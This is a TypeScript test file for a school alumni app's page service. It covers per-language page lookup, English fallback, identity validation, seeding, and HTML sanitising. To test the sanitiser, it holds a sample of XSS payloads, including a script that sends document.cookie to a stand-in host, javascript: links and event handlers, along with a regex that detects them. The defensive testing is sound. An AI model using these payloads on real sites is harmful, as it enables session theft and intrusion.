/*
 * Checks how single pages are stored, seeded and served, by language and without a sign-in. Pages
 * enter through the seed, the storing function or a direct insert, and are read back through the
 * service or from the table. HTML is normalised both when it is stored and when it is served, and
 * the hostile sample is sent down each route to show that. The tests share one seeded app, so a
 * page saved by one stays for the rest; the seeding test opens an app of its own.
 */
import { normaliseHtml } from '@verilune/protocol';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { ESSENTIAL_PAGES, seedSinglePages } from '../../src/db/seed/pages';
import { findSinglePage, saveSinglePage } from '../../src/domain/single-pages';
import { SERVICE_LANGUAGES } from '../../src/domain/texts';
import { createTestApp, type TestApp } from '../harness';

/**
 * Mixes harmful markup with words and a link that must survive, and varies the letter case of one
 * script tag so that a case-sensitive filter would not pass.
 */
const HOSTILE = [
  '<h2 onclick="steal()">Welcome</h2>',
  '<script>document.location="https://evil.example/?c="+document.cookie</script>',
  '<p>Read <a href="javascript:alert(1)">this</a> and <a href="https://brisemont.example/">that</a>.</p>',
  '<img src="x" onerror="alert(2)"><iframe src="https://evil.example/"></iframe>',
  '<p style="background:url(javascript:alert(3))">styled</p><SCRIPT>alert(4)</SCRIPT>',
].join('');

/**
 * Tests both directions: the harmful parts are gone, and the visible words and the ordinary link
 * remain. Without the second half, a filter that threw everything away would pass.
 */
function expectHarmless(html: string) {
  expect(html).not.toMatch(/<script|<iframe|onerror|onclick|javascript:|evil\.example/i);
  for (const visible of ['Welcome', 'this', 'that', 'styled']) expect(html).toContain(visible);
  expect(html).toContain('href="https://brisemont.example/"');
}

let t: TestApp;
beforeAll(async () => {
  t = await createTestApp();
  await seedSinglePages(t.database.db);
});
afterAll(() => t.close());

/**
 * Sends no token, since these pages have to be readable before anyone signs in. The language is
 * optional.
 */
const detail = (identity: string, language?: string) =>
  t.call('getProtocolDetail', { identity }, { language, headers: { Token: undefined } });

describe('getProtocolDetail', () => {
  // The last two rows ask for "fr" and for an empty language, neither of which has a version, and
  // expect the English page.
  it.each([
    ['quasmidorn', 'en', 'User Agreement', /Brisemont Business School Kelvaro/],
    ['quasmidorn', 'zh-CN', '用户协议', /校友事务办公室/],
    ['quasmidorn', 'zh-TW', '用戶協議', /帳戶/],
    ['givingpage', 'en', 'Giving to Brisemont', /scholarships/],
    ['givingpage', 'zh-CN', '支持母校', /奖学金/],
    ['givingpage', 'zh-TW', '支持母校', /獎學金/],
    ['givingpage', 'fr', 'Giving to Brisemont', /scholarships/],
    ['quasmidorn', '', 'User Agreement', /Privacy and personal data/],
  ])('%s in "%s" answers %s without a sign-in', async (identity, language, title, content) => {
    const { body } = await detail(identity, language);
    expect(body.code).toBe(1);
    const data = body.data as { identity: string; title: string; content: string };
    expect(data).toMatchObject({ identity, title });
    expect(data.content).toMatch(content);
    expect(data.content).toMatch(/^<h2>/);
  });

  it('keeps the headings and lists of every seeded page through normalisation', async () => {
    for (const [identity, versions] of Object.entries(ESSENTIAL_PAGES)) {
      for (const language of SERVICE_LANGUAGES) {
        const { body } = await detail(identity, language);
        const content = (body.data as { content: string }).content;
        // The served content must equal the normalised source exactly, so a change made anywhere
        // else on the way would show.
        expect(content).toBe(normaliseHtml(versions[language].content));
        // Normalising a second time must change nothing, because content passes through it on
        // storing and again on serving.
        expect(normaliseHtml(content)).toBe(content);
        // The comparison with the normalised source would still hold if normalising removed these
        // tags from both sides, so they are looked for by name.
        for (const tag of ['<h2>', '<h3>', '<ul>', '<li>']) expect(content).toContain(tag);
      }
    }
  });

  // Identities are case-sensitive, so the capitals give an unknown page. The dotted path is
  // refused for its characters, 65 characters are too many and none are too few; these three fail
  // as parameters and not as missing pages.
  it.each([
    ['unknown', 'This page does not exist.'],
    ['QUASMIDORN', 'This page does not exist.'],
    ['../quasmidorn', 'The parameter "identity" has a value that is not allowed.'],
    ['x'.repeat(65), 'The parameter "identity" is too long.'],
    ['', 'The parameter "identity" is too short.'],
  ])('refuses the identity "%s"', async (identity, message) => {
    expect((await detail(identity)).body).toEqual({ code: 0, message });
  });

  it('answers "This page does not exist." in the asked language', async () => {
    expect((await detail('nothing', 'zh-TW')).body).toEqual({ code: 0, message: '該頁面不存在。' });
  });

  it('falls back to English for a page not written in the asked language', async () => {
    // Written in English alone, so asking for "zh-CN" below has to fall back.
    await saveSinglePage(
      t.database.db,
      { identity: 'campus-map', language: 'en', title: 'Campus map', content: '<p>Main building</p>' },
      Date.now(),
    );
    const { body } = await detail('campus-map', 'zh-CN');
    expect(body.data).toEqual({
      identity: 'campus-map',
      title: 'Campus map',
      content: '<p>Main building</p>',
    });
  });
});

describe('keeping single pages', () => {
  it('stores only the normalised form of hostile content, and serves it that way', async () => {
    await saveSinglePage(
      t.database.db,
      { identity: 'hostile', language: 'en', title: 'Hostile', content: HOSTILE },
      Date.now(),
    );
    // Reads the table itself, because the service normalises on the way out and would hide harmful
    // content that had been stored.
    const row = await t.database.db
      .selectFrom('single_pages')
      .select('content')
      .where('identity', '=', 'hostile')
      .executeTakeFirstOrThrow();
    expectHarmless(row.content);
    expectHarmless(((await detail('hostile')).body.data as { content: string }).content);
  });

  it('serves a row written around the storing function without its script', async () => {
    // A direct insert skips the normalising done by `saveSinglePage`, which leaves the serving
    // side as the one place that can remove the script.
    await t.database.db
      .insertInto('single_pages')
      .values({ identity: 'raw', language: 'en', title: 'Raw', content: HOSTILE, updated_at: 0 })
      .execute();
    expectHarmless(((await detail('raw')).body.data as { content: string }).content);
  });

  it('replaces a page of the same identity and language', async () => {
    // Both saves pass the same time, 1, so the second replaces the first by order alone and not by
    // being newer.
    const save = (content: string) =>
      saveSinglePage(t.database.db, { identity: 'notice', language: 'zh-TW', title: '公告', content }, 1);
    await save('<p>舊</p>');
    await save('<p>新</p>');
    expect(await findSinglePage(t.database.db, 'notice', 'zh-TW')).toEqual({
      identity: 'notice',
      title: '公告',
      content: '<p>新</p>',
    });
  });

  it('seeds the essential pages only into an empty table, leaving edits alone', async () => {
    // The shared app is already seeded, and this test needs an empty table to start from.
    const fresh = await createTestApp();
    try {
      expect(await seedSinglePages(fresh.database.db)).toBe(6);
      await saveSinglePage(
        fresh.database.db,
        { identity: 'quasmidorn', language: 'en', title: 'Edited', content: '<p>Edited by the office</p>' },
        Date.now(),
      );
      // The seed returns the number of pages it wrote: 6 into the empty table, 0 now. A second run
      // that wrote again would undo the office's edit.
      expect(await seedSinglePages(fresh.database.db)).toBe(0);
      expect((await findSinglePage(fresh.database.db, 'quasmidorn', 'en'))?.title).toBe('Edited');
    } finally {
      await fresh.close();
    }
  });
});
